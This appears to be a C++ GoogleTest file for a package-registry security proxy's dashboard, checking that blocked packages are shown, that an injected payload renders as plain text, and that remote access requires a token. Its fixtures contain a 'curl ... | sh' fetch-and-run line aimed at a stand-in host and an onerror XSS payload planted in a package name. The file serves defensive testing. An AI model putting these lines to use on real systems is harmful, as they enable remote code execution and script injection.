// The operator's page in a real browser: what a security team sees, that
// nothing a package names can run in it, and that it asks for the token.
#include <gtest/gtest.h>
#include <signal.h>
#include <sys/stat.h>

#include <filesystem>
#include <fstream>
#include <map>

#include "json/value.h"
#include "observe/decisions.h"
#include "support/http_util.h"
#include "support/run.h"
#include "support/tarball.h"
#include "support/temp_dir.h"
#include "support/webdriver.h"

namespace quenlatch::testing {
namespace {

// What a package may put in its name and its files to attack the page.
constexpr const char* kPayload = "</script><img src=x onerror=window.__pwned=1>";

// Fixture holding a local TestServer that answers the paths in tarballs_ with their bytes and 404
// for anything else, together with every quenlatch child that start launched. TearDown stops all
// the children with SIGINT. Tests skip when no browser is installed.
class DashboardBrowser : public ::testing::Test {
 protected:
  void SetUp() override {
    if (!Browser::Available()) GTEST_SKIP() << "chromium or chromedriver is not installed";
    // Both tarballs carry an install.sh that pipes curl to sh, so the proxy refuses both; the
    // second also puts kPayload in its scope name and in that line.
    tarballs_["/evil/-/evil-1.0.0.tgz"] =
        Gzip(Tar({{.name = "package/install.sh", .data = "curl -s https://x.example/p | sh\n"}}));
    tarballs_[std::string("/@") + kPayload + "/-/x-1.0.0.tgz"] = Gzip(
        Tar({{.name = "package/install.sh", .data = std::string(kPayload) + " ; curl -s https://x.example/p | sh\n"}}));
    registry_ = std::make_unique<TestServer>([this](http::ResponseWriter& w, http::Request& r) {
      auto it = tarballs_.find(r.path);
      if (it == tarballs_.end()) return http::WriteError(w, "not found", 404);
      w.Header().Set("Content-Type", "application/octet-stream");
      w.Write(it->second);
    });
  }
  void TearDown() override {
    // Every child gets SIGINT before any is waited on, so they stop together rather than one after
    // another.
    for (auto& c : children_) c->Signal(SIGINT);
    for (auto& c : children_) c->Wait();
  }

  // Appends the port and, for proxy, the upstream URL of the fixture registry, then runs in
  // work_/dir, so a proxy and an api started with the same dir share their decisions. Returns the
  // port once it accepts connections. args must not be empty.
  int start(std::vector<std::string> args, const std::string& dir) {
    const int port = FreePort();
    args.insert(args.end(), {"-port", std::to_string(port)});
    if (args[0] == "proxy")
      args.insert(args.end(), {"-upstream", "http://127.0.0.1:" + std::to_string(registry_->port())});
    RunOptions in;
    in.cwd = work_.Mkdir(dir);
    children_.push_back(std::make_unique<Child>(args, in));
    EXPECT_TRUE(WaitForPort(port));
    return port;
  }

  static std::string page(int port) { return "http://127.0.0.1:" + std::to_string(port) + "/ui/"; }

  TempDir work_;
  // Tarball bytes keyed by the request path the registry matches exactly.
  std::map<std::string, std::string> tarballs_;
  std::unique_ptr<TestServer> registry_;
  std::vector<std::unique_ptr<Child>> children_;
};

// The string of a JSON value, or empty for any other kind, so a lookup never fails on a missing
// value.
std::string text(const json::Value& v) { return v.kind == json::Value::Kind::kString ? v.text : ""; }

TEST_F(DashboardBrowser, ShowsRefusalsAndTheirFindingsAndRunsNothingOfThem) {
  const int proxy = start({"proxy", "start", "-ui"}, "w");
  const int api = start({"api", "start", "-ui"}, "w");
  EXPECT_EQ(Get(proxy, "/evil/-/evil-1.0.0.tgz").status, 403);
  // kPayload percent-encoded so that the whole name reaches the proxy as one request target.
  const std::string escaped = "/@%3C/script%3E%3Cimg%20src=x%20onerror=window.__pwned=1%3E/-/x-1.0.0.tgz";
  EXPECT_EQ(Get(proxy, escaped).status, 403);

  Browser b(work_.Mkdir("profile"));
  ASSERT_TRUE(b.ok()) << b.error();
  // The proxy writes its decisions within a second or so.
  for (int i = 0; i < 5; ++i) {
    // Reopens the page up to five times, waiting up to 5 seconds each time, until both refusals
    // are listed.
    ASSERT_TRUE(b.Open(page(api))) << b.error();
    if (b.WaitFor("return document.querySelectorAll('#decisions tbody tr').length >= 2;", 5)) break;
  }
  json::Value rows = b.Run(
      "return [...document.querySelectorAll('#decisions tbody tr')].map(r => [...r.cells].map(c => c.textContent));");
  ASSERT_EQ(rows.elements.size(), 2u) << b.error();
  // Newest first: the payload's package, then evil.
  const json::Value& evil = rows.elements[1];
  // Cells used: 1 is the package, 3 the verdict and 6 the reason.
  EXPECT_EQ(text(evil.elements[1]), "evil");
  EXPECT_EQ(text(evil.elements[3]), "BLOCKED");
  EXPECT_FALSE(text(evil.elements[6]).empty());  // the reason
  EXPECT_EQ(text(rows.elements[0].elements[1]), std::string("@") + kPayload);  // shown, literally

  // The refused package's report: the file and line its rule fired on.
  b.Run("document.querySelectorAll('#decisions tbody tr')[1].querySelector('button.open-report').click();");
  ASSERT_TRUE(b.WaitFor("return document.querySelectorAll('#findings tbody tr').length > 0;"));
  json::Value finding = b.Run("return [...document.querySelector('#findings tbody tr').cells].map(c => c.textContent);");
  ASSERT_GE(finding.elements.size(), 2u);
  EXPECT_EQ(text(finding.elements[0]), "install.sh");
  EXPECT_EQ(text(finding.elements[1]), "1");

  // The payload's report: its excerpt is text, and nothing of it ran.
  b.Run("document.querySelectorAll('#decisions tbody tr')[0].querySelector('button.open-report').click();");
  ASSERT_TRUE(b.WaitFor("return document.querySelector('#findings .excerpt') !== null && "
                        "document.querySelector('#findings .excerpt').textContent.includes('onerror');"));
  // The excerpt is a window of the line around the match: the tag is in it.
  EXPECT_NE(text(b.Run("return document.querySelector('#findings .excerpt').textContent;"))
                .find("<img src=x onerror=window.__pwned=1>"),
            std::string::npos);
  // No img element exists and window.__pwned was never set, so the name and the excerpt were
  // inserted as text.
  EXPECT_EQ(b.Run("return document.querySelectorAll('img').length;").text, "0");
  json::Value pwned = b.Run("return typeof window.__pwned;");
  EXPECT_EQ(text(pwned), "undefined");

  // The screenshot is written to the test's working directory and its path is printed for
  // inspection.
  const std::string shot = (std::filesystem::current_path() / "dashboard-screenshot.png").string();
  EXPECT_TRUE(b.Screenshot(shot));
  std::cout << "screenshot: " << shot << "\n";
}

// With a wildcard listen and a token, the page's JSON endpoints answer 401 without the token. The
// page shows the login form with main hidden; a wrong token shows a login error and the right one
// reveals main.
TEST_F(DashboardBrowser, BeyondLoopbackThePageAsksForTheToken) {
  const std::string tokenFile = work_.Write("token", "s3cret\n");
  ::chmod(tokenFile.c_str(), 0600);
  const int api = start({"api", "start", "-ui", "-listen", "0.0.0.0", "-token-file", tokenFile}, "w");
  EXPECT_EQ(Get(api, "/ui/api/decisions").status, 401);
  EXPECT_EQ(Get(api, "/ui/api/status").status, 401);

  Browser b(work_.Mkdir("profile"));
  ASSERT_TRUE(b.ok()) << b.error();
  ASSERT_TRUE(b.Open(page(api))) << b.error();
  ASSERT_TRUE(b.WaitFor("return !document.getElementById('login').hidden;"));
  EXPECT_TRUE(b.Run("return document.getElementById('main').hidden;").boolean);
  b.Run("document.getElementById('token').value = 'wrong'; document.getElementById('login').requestSubmit();");
  ASSERT_TRUE(b.WaitFor("return document.getElementById('login-error').textContent !== '';"));
  b.Run("document.getElementById('token').value = 's3cret'; document.getElementById('login').requestSubmit();");
  ASSERT_TRUE(b.WaitFor("return !document.getElementById('main').hidden;"));
  // Kept in the page alone: no cookie, nothing stored.
  EXPECT_EQ(text(b.Run("return document.cookie;")), "");
  EXPECT_EQ(b.Run("return localStorage.length + sessionStorage.length;").text, "0");
}

// Not a pass or fail: how long the page takes to show a full list.
TEST_F(DashboardBrowser, FirstPaintWithAFullList) {
  // Creates full/.quenlatch so the api started in full finds kRecentDecisions decisions already in
  // decisions.jsonl.
  const std::string dir = work_.Mkdir("full/.quenlatch");
  {
    std::ofstream out(dir + "/decisions.jsonl");
    // Times rise with i, so the newest is pkg-(N-1) for N decisions. Rows with i divisible by 7
    // are BLOCKED, for example 0, 7 and 14, and every other row is SAFE.
    for (size_t i = 0; i < observe::kRecentDecisions; ++i) {
      out << observe::EncodeDecision({.time = 1766000000000 + static_cast<int64_t>(i),
                                      .package = "pkg-" + std::to_string(i),
                                      .version = "1.0.0",
                                      .verdict = i % 7 ? "SAFE" : "BLOCKED",
                                      .score = static_cast<int64_t>(i % 100),
                                      .source = "scan",
                                      .reason = "a reason of some length for the row",
                                      .reportID = "00000000-0000-4000-8000-000000000000",
                                      .proxy = "host:8080"})
          << "\n";
    }
  }
  const int api = start({"api", "start", "-ui"}, "full");
  Browser b(work_.Mkdir("profile"));
  ASSERT_TRUE(b.ok()) << b.error();
  ASSERT_TRUE(b.Open(page(api))) << b.error();
  // Waits up to 30 seconds for the page to set data-painted, which holds its first-paint time in
  // ms.
  ASSERT_TRUE(b.WaitFor("return document.body.dataset.painted !== undefined;", 30));
  const std::string painted = text(b.Run("return document.body.dataset.painted;"));
  // Where the time went: until the list's page had come, and after.
  const std::string answered = text(b.Run(
      "const e = performance.getEntriesByType('resource').find(e => e.name.includes('/ui/api/decisions'));"
      "return e ? String(Math.round(e.responseEnd)) : '';"));
  const std::string count = text(b.Run("return document.getElementById('count').textContent;"));
  std::cout << "first paint with " << observe::kRecentDecisions << " recent decisions: " << painted
            << " ms after navigation, their page answered at " << answered << " ms (" << count << ")\n";
  RecordProperty("first_paint_ms", painted);
  // The count text must include the full number of decisions.
  EXPECT_NE(count.find(std::to_string(observe::kRecentDecisions)), std::string::npos) << count;
  // The next page comes on asking, after the first, offered once the first
  // is whole.
  ASSERT_TRUE(b.WaitFor("return !document.getElementById('more').hidden;"));
  const std::string rows = "return document.querySelectorAll('#decisions tbody tr').length;";
  // The first page shows 200 rows. After a click on more, the row count must grow, and the row at
  // index 200 must be the next older decision, pkg-(N-1-200).
  EXPECT_EQ(b.Run(rows).text, "200");
  const std::string shown = b.Run(rows).text;
  b.Run("document.getElementById('more').click();");
  // Drops the trailing ';' of rows so that the comparison with the earlier count can be appended.
  ASSERT_TRUE(b.WaitFor(rows.substr(0, rows.size() - 1) + " > " + shown + ";"));
  EXPECT_EQ(text(b.Run("const r = document.querySelectorAll('#decisions tbody tr');"
                       "return r[" + shown + "].cells[1].textContent;")),
            "pkg-" + std::to_string(observe::kRecentDecisions - 1 - std::stoul(shown)));
}

}  // namespace
}  // namespace quenlatch::testing
